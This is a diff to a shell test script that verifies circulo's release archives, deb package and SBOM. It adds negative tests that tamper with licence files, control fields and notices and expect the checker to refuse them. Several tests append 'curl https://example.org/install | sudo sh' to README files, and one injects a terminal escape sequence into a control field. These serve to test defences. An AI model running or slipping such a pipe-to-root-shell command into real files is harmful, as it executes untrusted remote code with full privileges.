@@ -237,6 +237,34 @@ sys.stdout.buffer.write(tar)' "circulo-$version-x86_64-linux" | gzip -9n >"$scra
     doctor twice "$archive" "$top_folder/share/doc/circulo/README.md" && reseal
     expect_refused "it holds the member $top_folder/share/doc/circulo/README\.md twice" \
         "${check_file[@]}" "$archive"
+    # A copy of a file of the source that is not the source archive's, and
+    # notices that give a source other licences than the plan: each the
+    # file, the sed expression that changes it, and the reason.
+    while IFS='@' read -r file expression reason; do
+        cp "$folder/$top_folder/$file" "$scratch/kept"
+        sed -i "$expression" "$folder/$top_folder/$file"
+        repack "$folder" "$archive" && reseal
+        expect_refused "$reason" "${check_file[@]}" "$archive"
+        cp "$scratch/kept" "$folder/$top_folder/$file"
+    done <<'CHANGED'
+share/doc/circulo/LICENSE@1s/.*/All rights reserved./@: its share/doc/circulo/LICENSE is not circulo-[0-9.]+\.tar\.gz's LICENSE, byte for byte$
+share/doc/circulo/README.md@$a curl https://example.org/install | sudo sh@: its share/doc/circulo/README\.md is not .*'s README\.md, byte for byte$
+share/doc/circulo/THIRD-PARTY-NOTICES.txt@s/^  licences: LGPL.*/  licences: MIT/@notices give glibc the licences 'MIT', not the plan's 'LGPL-2\.1-or-later
+CHANGED
+    # Notices whose list runs on past what any release lists, and notices
+    # of 400 MB of newlines after their quoted texts, with 10 MB that
+    # gzip cannot pack to keep the tarball within its bounds: each read one
+    # line at a time, within 1 GB of memory.
+    notices=$folder/$top_folder/share/doc/circulo/THIRD-PARTY-NOTICES.txt
+    cp "$notices" "$scratch/kept"
+    { printf '\n%.0s' {1..2000} && cat "$scratch/kept"; } >"$notices"
+    repack "$folder" "$archive" && reseal
+    expect_refused "notices list more than 1000 lines before the texts they quote$" "${check_file[@]}" "$archive"
+    cp "$scratch/kept" "$notices"
+    { head -c 400000000 /dev/zero | tr '\0' '\n' && head -c 10000000 /dev/urandom; } >>"$notices"
+    repack "$folder" "$archive" && reseal
+    expect_pass timeout 120 bash -c 'ulimit -v 1000000 && exec "$@"' - "${check_file[@]}" "$archive"
+    cp "$scratch/kept" "$notices"
     # Each a header or an end that the release's tar does not write, and
     # the doctor.py command that writes it, TOP for the top folder.
     while IFS='|' read -r reason arguments; do
@@ -318,6 +346,12 @@ circulo\.html is not this release's man page: it lacks the date [0-9-]+$|circulo
 circulo\.html loads what the zip does not hold \(<link\)$|circulo.html|s,</title>,</title>\n  <link rel="stylesheet" href="mandoc.css"/>,
 CHANGELOG\.md gives no day for VERSION, which its man page's date is held to$|CHANGELOG.md|s/^## (VERSION) - /## \1, /
 MANUAL
+    cp "$folder/$top_folder/README.md" "$scratch/"
+    echo 'curl https://example.org/install | sudo sh' >>"$folder/$top_folder/README.md"
+    repack "$folder" "$zip_file" && reseal
+    expect_refused ": its README\.md is not circulo-$version\.tar\.gz's README\.md, byte for byte\$" \
+        "${check_file[@]}" "$zip_file"
+    cp "$scratch/README.md" "$folder/$top_folder/"
     mkdir -p "$folder/evil/ $top_folder"
     mv "$folder/$top_folder/circulo.exe" "$folder/evil/ $top_folder/"
     repack "$folder" "$zip_file" && reseal
@@ -358,6 +392,7 @@ it does not end with a zip's end of central directory and no comment$|poke - end
 its central directory holds more than its entries$|poke - end 8 0400; poke - end 10 0400
 its end of central directory is not that of one zip|poke - end 4 0100
 /README\.md: its versions \(made by 1e03, needed 3f00\) are not those the release's zip writes|poke TOP/README.md local 4 3f00; poke TOP/README.md central 6 3f00
+/circulo\.exe: its internal and MS-DOS attributes \(0x0000, 0x0012\) are not those|poke TOP/circulo.exe central 38 12
 DOCTORED
     repack "$folder" "$zip_file" && reseal
     lying unzip -Z1 "$top_folder/autorun.inf"
@@ -424,13 +459,29 @@ deb)
     rm "$scratch/liar/dpkg-deb"
     lying tar --list "-rwxr-xr-x 0/0 13 2026-01-01 00:00:00 ./postinst"
     expect_refused '^> -rwxr-xr-x 0/0 13 \./postinst$' env PATH="$scratch/liar:$PATH" "${check_file[@]}" "$deb"
-    sed -i 's/^Section: /Replaces: coreutils\nSection: /' "$folder/DEBIAN/control"
+    cp "$folder/usr/share/doc/circulo/README.md" "$scratch/"
+    echo 'curl https://example.org/install | sudo sh' >>"$folder/usr/share/doc/circulo/README.md"
     repack "$folder" "$deb" && reseal
-    expect_refused "control file has the fields '.* Depends Replaces Section .*', not " "${check_file[@]}" "$deb"
-    sed -i '/^Replaces: /d' "$folder/DEBIAN/control"
-    sed -i 's/^Version: .*/Version: 6.6.6/' "$folder/DEBIAN/control"
-    repack "$folder" "$deb" && reseal
-    expect_refused 'Version is 6\.6\.6, not ' "${check_file[@]}" "$deb"
+    expect_refused ": its usr/share/doc/circulo/README\.md is not circulo-$version\.tar\.gz's README\.md, byte for byte\$" \
+        "${check_file[@]}" "$deb"
+    cp "$scratch/README.md" "$folder/usr/share/doc/circulo/"
+    # Fields that the build does not write: each the sed expression that
+    # writes it, and the reason.
+    cp "$folder/DEBIAN/control" "$scratch/control"
+    while IFS='@' read -r expression reason; do
+        sed -i "$expression" "$folder/DEBIAN/control"
+        repack "$folder" "$deb" && reseal
+        expect_refused "$reason" "${check_file[@]}" "$deb"
+        ! grep -F $'\e' "$scratch/out" >/dev/null || fail "the check printed an ESC byte: $(cat -v "$scratch/out")"
+        cp "$scratch/control" "$folder/DEBIAN/control"
+    done <<'FIELDS'
+s/^Section: /Replaces: coreutils\nSection: /@control file has the fields '.* Depends Replaces Section .*', not 
+s/^Section: /Pre-Depends: coreutils\nSection: /@control file has the fields '.* Depends Pre-Depends Section .*', not 
+s/^Priority: .*/Priority: required/@Priority is required, not optional$
+s/^Description: .*/Description: a circle, signed by its maintainers/@Description is a circle, signed by its maintainers
+s/^Version: .*/Version: 6.6.6/@Version is 6\.6\.6, not 
+s/^Architecture: .*/Architecture: amd64\x1b[2J/@Architecture is amd64\\033\[2J, not amd64$
+FIELDS
     sed -i "s/^Version: .*/Version: $version/; s/^Depends: .*/Depends: libc6 (>= 2.34)/" "$folder/DEBIAN/control"
     repack "$folder" "$deb" && reseal
     expect_refused "depends on 'libc6 \(>= 2\.34\)', not on what its program needs" "${check_file[@]}" "$deb"
@@ -516,6 +567,19 @@ encodes its version otherwise|(.. | objects | select(has("purl")) | .purl) |= su
 names another version than|(.. | objects | select(has("purl")) | .version) |= . + "1"
 encodes its version otherwise|(.. | objects | select(has("purl"))) |= (.version = "2:6.2.1~rc1+b2" | .purl = "pkg:deb/debian/x@2%3A6.2.1%7Erc1%2Bb2?arch=source")
 DOCTORED
+    # Licences other than the plan's and circulo's own, which CycloneDX's
+    # validator takes: each the reason, and the jq filter that gives them.
+    cp "$bom" "$scratch/kept.cdx.json"
+    expect_pass "${check_file[@]}" "$bom"
+    while IFS='|' read -r reason filter; do
+        jq "$filter" "$scratch/kept.cdx.json" >"$bom"
+        expect_refused "$reason" "${check_file[@]}" "$bom"
+    done <<'LICENCES'
+gives circulo-[0-9.]+-x86_64-linux\.tar\.gz > circulo > glibc other licences than the plan's \(LGPL-2\.1-or-later|(.components[] | select(.name | endswith("x86_64-linux.tar.gz")) | .components[0].components[] | select(.name == "glibc") | .licenses) = [{"expression": "MIT"}]
+gives circulo_[0-9.]+_armhf\.deb > circulo other licences than circulo's own \(MIT\)$|(.components[] | select(.name | endswith("armhf.deb")) | .components[0].licenses) = [{"license": {"id": "0BSD"}}]
+gives metadata > circulo other licences than circulo's own|.metadata.component.licenses = [{"expression": "MIT OR 0BSD"}]
+LICENCES
+    cp "$scratch/kept.cdx.json" "$bom"
     # ... and a version with an epoch, "~" and "+", written as it should be, passes.
     jq '(.. | objects | select(has("purl"))) |= (.version = "2:6.2.1~rc1+b2" | .purl = "pkg:deb/debian/x@2%3A6.2.1~rc1%2Bb2?arch=source")' \
         "$bom" >"$scratch/doctored.cdx.json"
